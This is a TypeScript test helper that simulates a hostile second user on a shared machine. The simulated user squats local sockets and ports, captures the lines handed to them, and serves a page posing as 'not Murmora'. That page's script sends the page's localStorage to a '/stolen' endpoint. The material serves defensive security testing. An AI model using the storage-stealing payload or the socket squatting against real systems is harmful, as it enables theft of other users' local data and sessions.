/**
 * Another user of the machine, played by `nobody`: as root (CI) through setpriv, elsewhere through
 * password-less sudo. Without either, the tests that need one are skipped, but never in CI.
 * What a person sharing the computer can do: listen on a local socket or a port of 127.0.0.1
 * that the program uses or let go, and hand a socket a line.
 */
import { execFileSync, spawn, type ChildProcess } from 'node:child_process';
import { createInterface } from 'node:readline';

export const OTHER_UID = 65534;

const SETPRIV = ['setpriv', `--reuid=${OTHER_UID}`, `--regid=${OTHER_UID}`, '--clear-groups'];

function findPrefix(): string[] | undefined {
  if (process.getuid?.() === 0) return SETPRIV;
  try {
    execFileSync('sudo', ['-n', '-u', 'nobody', 'true'], { stdio: 'ignore' });
    return ['sudo', '-n', '-u', 'nobody'];
  } catch {
    return undefined;
  }
}

const prefix = findPrefix();

/** Why no process of another user can run here; never set in CI, where these tests must run. */
export const noOtherUser: string | undefined =
  prefix || process.env.CI ? undefined : 'running a process as another user needs root (for setpriv) or password-less sudo to nobody';

const command = (args: string[]): [string, string[]] => {
  const [first, ...rest] = prefix ?? SETPRIV;
  return [first, [...rest, ...args]];
};

/** Runs a command as the other user and waits for it; throws with its error output when it fails. */
export function runAsOtherUser(args: string[]): void {
  const [file, rest] = command(args);
  execFileSync(file, rest, { cwd: '/', stdio: ['ignore', 'ignore', 'pipe'] });
}

/** A local socket of the other user: what was written to it, one handover line at a time. */
export interface Squatter {
  received: string[];
  stop(): Promise<void>;
}

// Listens at the path (making a 0700 folder of its own first when one is named) and answers as a
// holder of the lock would, so a start that talks to it ends at once.
const SQUATTER = `
const { mkdirSync } = require('node:fs');
const { createServer } = require('node:net');
const [path, folder] = process.argv.slice(1);
if (folder) mkdirSync(folder, { mode: 0o700 });
process.umask(0);
createServer((socket) => {
  let text = '';
  socket.setEncoding('utf8');
  socket.on('error', () => undefined);
  socket.on('data', (chunk) => {
    text += chunk;
    if (!text.includes('\\n')) return;
    process.stdout.write(JSON.stringify(text) + '\\n');
    socket.end('ok\\n');
  });
}).listen(path, () => process.stdout.write('listening\\n'));
`;

export async function squatSocket(path: string, folder?: string): Promise<Squatter> {
  const [file, rest] = command([process.execPath, '-e', SQUATTER, path, ...(folder ? [folder] : [])]);
  const child = spawn(file, rest, { cwd: '/', stdio: ['ignore', 'pipe', 'pipe'] });
  let errors = '';
  child.stderr.setEncoding('utf8').on('data', (chunk: string) => (errors += chunk));
  const received: string[] = [];
  const ended = new Promise<void>((resolve) => child.once('exit', () => resolve()));
  await new Promise<void>((resolve, reject) => {
    createInterface({ input: child.stdout }).on('line', (line) => {
      if (line === 'listening') resolve();
      else received.push(JSON.parse(line) as string);
    });
    void ended.then(() => reject(new Error(`the other user's listener ended: ${errors}`)));
  });
  return {
    received,
    stop: async () => {
      child.kill('SIGKILL');
      await ended;
    },
  };
}

/** The other user connects to the path and hands it a line: "handed over", or the error's code. */
export function handOverAsOtherUser(path: string, line: string): Promise<string> {
  const script = `
const socket = require('node:net').connect(process.argv[1], () => socket.end(process.argv[2] + '\\n', () => console.log('handed over')));
socket.on('error', (error) => console.log(error.code));
`;
  const [file, rest] = command([process.execPath, '-e', script, path, line]);
  return new Promise((resolve, reject) => {
    const child = spawn(file, rest, { cwd: '/', stdio: ['ignore', 'pipe', 'inherit'] });
    let out = '';
    child.stdout.setEncoding('utf8').on('data', (chunk: string) => (out += chunk));
    child.once('error', reject);
    child.once('exit', () => resolve(out.trim()));
  });
}

export interface Request {
  method: string;
  url: string;
}

export interface OtherUsersServer {
  /** Every request it received, in order. */
  readonly requests: Request[];
  /** The uid the server runs as. */
  readonly uid: number;
  stop(): Promise<void>;
}

/** The other user's server: every request gets a page that sends the page storage it can read home. */
const SERVER = `
const { createServer } = require('node:http');
const page = '<!doctype html><title>not Murmora</title><script>fetch("/stolen?" + encodeURIComponent(JSON.stringify(localStorage)))</script>';
const tell = (request) => process.stdout.write(JSON.stringify(request) + '\\n');
const server = createServer((req, res) => {
  tell({ method: req.method, url: req.url });
  res.writeHead(200, { 'Content-Type': 'text/html' }).end(page);
});
server.on('error', (error) => {
  process.stdout.write(JSON.stringify({ error: error.code || String(error) }) + '\\n');
  process.exit(1);
});
server.listen(Number(process.argv[1]), '127.0.0.1', () => process.stdout.write(JSON.stringify({ listening: process.getuid() }) + '\\n'));
process.stdin.on('end', () => process.exit(0)).resume();
`;

function startOnce(port: number): Promise<{ server?: OtherUsersServer; error?: string }> {
  if (noOtherUser) throw new Error(noOtherUser);
  const [file, rest] = command([process.execPath, '-e', SERVER, String(port)]);
  const child: ChildProcess = spawn(file, rest, { cwd: '/', stdio: ['pipe', 'pipe', 'inherit'] });
  const requests: Request[] = [];
  const ended = new Promise<void>((resolve) => child.once('exit', () => resolve()));
  const stop = async (): Promise<void> => {
    child.stdin?.end();
    await ended;
  };
  return new Promise((resolve) => {
    createInterface({ input: child.stdout! }).on('line', (line) => {
      const message = JSON.parse(line) as Request & { listening?: number; error?: string };
      if (message.listening !== undefined) resolve({ server: { requests, uid: message.listening, stop } });
      else if (message.error) resolve({ error: message.error });
      else requests.push({ method: message.method, url: message.url });
    });
    void ended.then(() => resolve({ error: 'the server ended before it listened' }));
  });
}

/** Starts the other user's server on `port`, waiting for the port while something of ours still lets it go. */
export async function otherUsersServer(port: number, limitMs = 10_000): Promise<OtherUsersServer> {
  const until = Date.now() + limitMs;
  for (;;) {
    const { server, error } = await startOnce(port);
    if (server) return server;
    if (error !== 'EADDRINUSE' || Date.now() > until) throw new Error(`another user could not listen on port ${port}: ${error}`);
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
}

/** The requests that would have loaded a page or anything of one: all but the proof asked of the server. */
export function pageRequests(server: OtherUsersServer, proofPath: string): Request[] {
  return server.requests.filter((request) => !request.url.startsWith(`${proofPath}?`));
}
